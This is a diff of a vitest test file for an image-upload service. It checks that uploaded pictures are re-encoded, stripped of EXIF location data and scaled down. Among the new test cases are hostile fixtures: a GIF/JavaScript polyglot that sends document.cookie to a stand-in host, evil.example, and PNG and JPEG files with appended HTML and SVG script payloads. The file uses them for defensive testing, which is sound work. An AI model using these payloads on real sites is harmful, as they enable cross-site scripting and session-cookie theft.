@@ -2,7 +2,8 @@ import { mkdtempSync, readdirSync, rmSync } from 'node:fs'
 import { tmpdir } from 'node:os'
 import { join } from 'node:path'
 import { afterEach, describe, expect, it } from 'vitest'
-import { imageKind } from '../src/modules/upload/service.js'
+import sharp from 'sharp'
+import { BROKEN_IMAGE, imageKind } from '../src/modules/upload/service.js'
 import { makeApp, signIn, type TestApp } from './helpers.js'
 
 let current: TestApp | undefined
@@ -13,12 +14,13 @@ afterEach(async () => {
   for (const folder of folders.splice(0)) rmSync(folder, { recursive: true, force: true })
 })
 
-const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52])
-const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46])
-const GIF = Buffer.from('GIF89a\x01\x00\x01\x00', 'latin1')
-const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.from([0x24, 0, 0, 0]), Buffer.from('WEBPVP8 ')])
+// Real pictures of 3 × 2 pixels, as a phone would send them.
+const pixels = () => sharp({ create: { width: 3, height: 2, channels: 3, background: { r: 200, g: 30, b: 30 } } })
+const PNG = await pixels().png().toBuffer()
+const JPEG = await pixels().jpeg().withExif({ IFD0: { Copyright: 'GPS 31.2304N 121.4737E' } }).toBuffer()
+const GIF = await pixels().gif().toBuffer()
+const WEBP = await pixels().webp().toBuffer()
 
-/** A multipart body with one file part. */
 function multipart(field: string, filename: string, content: Buffer, type = 'image/png') {
   const boundary = '----lurvana-test-boundary'
   const head = Buffer.from(
@@ -62,7 +64,8 @@ describe('picture upload', () => {
     const path = new URL(body.link).pathname
     const served = await app.inject({ url: path })
     expect(served.statusCode).toBe(200)
-    expect(served.rawPayload.equals(PNG)).toBe(true)
+    expect(served.headers['content-type']).toBe('image/png')
+    expect(await sharp(served.rawPayload).metadata()).toMatchObject({ format: 'png', width: 3, height: 2 })
     const months = readdirSync(uploadDir)
     expect(months).toHaveLength(1)
     expect(readdirSync(join(uploadDir, months[0]))).toHaveLength(1)
@@ -75,9 +78,35 @@ describe('picture upload', () => {
   })
 
   it.each([
+    ['a GIF/JS polyglot', Buffer.concat([GIF, Buffer.from('*/=1;fetch("//evil.example/?"+document.cookie)//')]), 'webp'],
+    ['a PNG with an HTML page after it', Buffer.concat([PNG, Buffer.from('<html><script>alert(document.domain)</script></html>')]), 'png'],
+    ['a JPEG with an SVG after it', Buffer.concat([JPEG, Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')]), 'jpg'],
+    ['a JPEG with its location in EXIF', JPEG, 'jpg'],
+  ])('serves %s as a fresh picture only', async (_, content, kind) => {
+    const { app, upload } = await open()
+    const res = await upload(multipart('file', 'a.png', content))
+    expect(res.statusCode).toBe(200)
+    const served = (await app.inject({ url: new URL(res.json().link).pathname })).rawPayload
+    expect(res.json().link.endsWith('.' + kind)).toBe(true)
+    expect(imageKind(served)).toBe(kind)
+    const text = served.toString('latin1')
+    for (const needle of ['script', 'svg', 'html', 'cookie', 'GPS']) expect(text).not.toContain(needle)
+    expect((await sharp(served).metadata()).exif).toBeUndefined()
+  })
+
+  it('scales a large picture down to 2048 pixels at most', async () => {
+    const { app, upload } = await open()
+    const big = await sharp({ create: { width: 4000, height: 1000, channels: 3, background: '#336699' } }).jpeg().toBuffer()
+    const res = await upload(multipart('file', 'big.jpg', big))
+    const served = (await app.inject({ url: new URL(res.json().link).pathname })).rawPayload
+    expect(await sharp(served).metadata()).toMatchObject({ width: 2048, height: 512 })
+  })
+
+  it.each([
     ['a text file named .png', multipart('file', 'a.png', Buffer.from('not a picture at all')), 400, '只能上传 PNG、JPEG、GIF 或 WebP 图片'],
     ['an SVG picture', multipart('file', 'a.svg', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'), 'image/svg+xml'), 400, '只能上传 PNG、JPEG、GIF 或 WebP 图片'],
     ['an empty file', multipart('file', 'a.png', Buffer.alloc(0)), 400, '上传的图片是空的'],
+    ['a PNG signature with no picture', multipart('file', 'a.png', PNG.subarray(0, 16)), 400, BROKEN_IMAGE],
     ['another field name', multipart('avatar', 'a.png', PNG), 400, '请在字段 file 中上传图片'],
     ['a picture over 5 MB', multipart('file', 'big.png', Buffer.concat([PNG, Buffer.alloc(5 * 1024 * 1024)])), 413, '图片不能超过5MB'],
   ])('refuses %s', async (_, body, status, msg) => {
